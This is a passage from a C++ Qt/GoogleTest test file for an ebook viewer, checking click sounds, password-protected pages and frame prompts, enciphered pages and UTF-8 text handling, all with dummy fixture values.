        // A case that must stay silent waits 500 ms, because silence can only be checked after a
        // while.
        QTest::qWait(500);
        EXPECT_FALSE(test::HeardSomething(dir / "samples.raw"));
    }
}

void ClickButton(ViewerWindow& form, const char* name) {
    form.findChild<ExplorerButton*>(name)->click();
}

// A click sound is expected for a panel button and a link. A menu command makes none, and neither
// does the print button under [Security] Printing=0 or any click under [Sound] MouseClick=0.
INSTANTIATE_TEST_SUITE_P(
    Cases, ViewerClickSound,
    testing::Values(
        ClickCase{"PanelButton", "", [](ViewerWindow& f) { ClickButton(f, "ExplorerButton7"); },
                  true},
        ClickCase{"Link", "",
                  [](ViewerWindow& f) { ClickElement(f, "document.getElementById('next')"); },
                  true},
        ClickCase{"MenuCommand", "",
                  [](ViewerWindow& f) { f.findChild<QAction*>("Back1")->trigger(); }, false},
        ClickCase{"PrintButtonWhilePrintingIsNotAllowed", "[Security]\r\nPrinting=0\r\n",
                  [](ViewerWindow& f) { ClickButton(f, "ExplorerButton6"); }, false},
        ClickCase{"Disabled", "[Sound]\r\nMouseClick=0\r\n",
                  [](ViewerWindow& f) { ClickButton(f, "ExplorerButton7"); }, false}));

// The comment holding PASSWORD and PAGE starts the protected part on the second line. Lines end in
// CRLF.
const std::string kProtectedPage = "<html><body><p>Before the lock</p>\r\n"
                                   "<!--PASSWORD=\"lantern\" PAGE=\"log\" --><p>Same line</p>\r\n"
                                   "<p>Secret text</p><a id=next href='next.html'>next</a>\r\n"
                                   "</body></html>\r\n";

std::string Text(ViewerWindow& form) {
    return RunJavaScript(form, "document.body.innerText");
}

TEST(ViewerProtectedPages, AskEveryLoadUntilTheReaderSavesThePassword) {
    test::ScratchDir dir;
    // Settings go under the scratch folder, so the password store starts empty and can be read
    // back below.
    const test::ScopedEnv settings("XDG_CONFIG_HOME", (dir / "config").c_str());
    const std::string book = test::MakeEbook(
        dir, "Book", {{"index.html", kProtectedPage}, {"next.html", "<p>Next page</p>"}});
    test::ScriptedDialogs dialogs;
    // One answer per prompt, in order. The first load gets Lantern, which is wrong because only
    // the case differs. The second load cancels. The third gives lantern and declines saving
    // (false). The fourth gives lantern and saves (true).
    dialogs.inputAnswers = {std::string("Lantern"), std::nullopt, std::string("lantern"),
                            std::string("lantern")};
    dialogs.questionAnswers = {false, true};
    ViewerWindow form(dialogs, {book, std::nullopt, nullptr});
    // cut is the locked page: the text before the comment, then the notice. whole leaves out only
    // the comment's line, 'Same line' included.
    const std::string cut = "Before the lock\n\nInvalid Password";
    const std::string whole = "Before the lock\n\nSecret text\n\nnext";

    // A wrong password, then Cancel: the page ends where the comment stood.
    ASSERT_TRUE(WaitForLoad(form));
    EXPECT_EQ(Text(form), cut);
    ShowPage(form, "index.html");
    EXPECT_EQ(Text(form), cut);
    // The right one, not saved: the whole page but the comment's own line.
    ShowPage(form, "index.html");
    EXPECT_EQ(Text(form), whole);
    // Three loads, three prompts.
    EXPECT_EQ(dialogs.inputPrompts.size(), 3u);

    // Shown again from the history, it asks nothing.
    Show(form);
    ClickElement(form, "document.getElementById('next')");
    ASSERT_TRUE(WaitForLoad(form));
    form.findChild<ExplorerButton*>("ExplorerButton1")->click();
    ASSERT_TRUE(WaitForLoad(form));
    EXPECT_EQ(Text(form), whole);
    EXPECT_EQ(dialogs.inputPrompts.size(), 3u);

    // Loaded anew it asks again; once saved, never more.
    ShowPage(form, "index.html");
    ShowPage(form, "index.html");
    EXPECT_EQ(Text(form), whole);
    EXPECT_EQ(dialogs.inputPrompts, std::vector<std::string>(4, "Password for this page|Password"));
    EXPECT_EQ(dialogs.questions.size(), 2u);
    EXPECT_TRUE(dialogs.messages.empty());
    // The store names the page, log, as a section but never holds the password as it was typed.
    const std::string store = ReadFileBytes(dir / "config/paginor/folivant.pwf");
    EXPECT_NE(store.find("[log]"), std::string::npos) << store;
    EXPECT_EQ(store.find("lantern"), std::string::npos) << store;
}

// Answers like a modal box: the event loop runs on while it is open.
class ModalDialogs : public test::ScriptedDialogs {
public:
    // open counts the Input calls under way; deepest records the most at any one time.
    int open = 0;
    int deepest = 0;

    // Runs a nested event loop for 300 ms before answering, as a modal box would. Meanwhile the
    // other frame's load can reach Input if the viewer lets it.
    std::optional<std::string> Input(const std::string& caption, const std::string& prompt,
                                     const std::string& defaultText, Echo echo) override {
        deepest = std::max(deepest, ++open);
        QEventLoop loop;
        QTimer::singleShot(300, &loop, &QEventLoop::quit);
        loop.exec();
        --open;
        return ScriptedDialogs::Input(caption, prompt, defaultText, echo);
    }
};

TEST(ViewerProtectedPages, FramesAskOneAfterAnother) {
    test::ScratchDir dir;
    const test::ScopedEnv settings("XDG_CONFIG_HOME", (dir / "config").c_str());
    const std::string book = test::MakeEbook(
        dir, "Book",
        {{"index.html", "<frameset cols='50%,*'><frame src='left.html'><frame src='right.html'>"
                        "</frameset>"},
         {"left.html", "<!--PASSWORD=\"lantern\" PAGE=\"left\" -->\r\n<p>Left text</p>"},
         {"right.html", "<!--PASSWORD=\"lantern\" PAGE=\"right\" -->\r\n<p>Right text</p>"}});
    ModalDialogs dialogs;
    // Two answers for two frames, neither saved. deepest staying at 1 shows that the second prompt
    // came only after the first was answered.
    dialogs.inputAnswers = {std::string("lantern"), std::string("lantern")};
    dialogs.questionAnswers = {false, false};
    ViewerWindow form(dialogs, {book, std::nullopt, nullptr});
    ASSERT_TRUE(WaitForLoad(form));
    EXPECT_EQ(RunJavaScript(form, "Array.from(window.frames).map(function (f) {"
                                  "  return f.document.body.innerText; }).join('|')"),
              "Left text|Right text");
    EXPECT_EQ(dialogs.inputPrompts.size(), 2u);
    EXPECT_EQ(dialogs.deepest, 1);
}

TEST(ViewerPages, AnEncipheredPageShowsItsPlainText) {
    test::ScratchDir dir;
    // Each line is enciphered on its own after the header line. The view must show the markup
    // restored, line breaks included.
    const std::string page =
        test::EncipheredPage({"<html><body>", "<p>Plain words</p>", "</body></html>"});
    const std::string book = test::MakeEbook(dir, "Book", {{"index.html", page}});
    test::ScriptedDialogs dialogs;
    ViewerWindow form(dialogs, {book, std::nullopt, nullptr});
    ASSERT_TRUE(WaitForLoad(form));
    EXPECT_EQ(RunJavaScript(form, "document.documentElement.outerHTML"),
              "<html><head></head><body>\n<p>Plain words</p>\n\n</body></html>");
}

// Texts on this system are UTF-8; a page that names its own character set keeps it.
TEST(ViewerPages, TextsThatNameNoCharacterSetAreUtf8) {
    test::ScratchDir dir;
    const std::string book = test::MakeEbook(
        dir, "Book",
        {{"index.html", "<html><body><p>Caf\xc3\xa9 \xc3\x98rsted</p></body></html>"},
         {"notes.txt", "Keeper \xc3\x85s\xc3\xa9\n"},
         {"old.html",
          "<html><head><meta charset='iso-8859-1'></head><body>Caf\xe9</body></html>"}});
    test::ScriptedDialogs dialogs;
    ViewerWindow form(dialogs, {book, std::nullopt, nullptr});
    ASSERT_TRUE(WaitForLoad(form));
    EXPECT_EQ(RunJavaScript(form, "document.body.innerText"), "Caf\xc3\xa9 \xc3\x98rsted");
    for (const auto& [page, text] : {std::pair{"notes.txt", "Keeper \xc3\x85s\xc3\xa9\n"},
                                     std::pair{"old.html", "Caf\xc3\xa9"}}) {
        PageView(form)->setUrl(QUrl(QString("book://book/") + page));
        ASSERT_TRUE(WaitForLoad(form));
        EXPECT_EQ(RunJavaScript(form, "document.body.innerText"), text) << page;
    }
}

} // namespace
} // namespace paginor
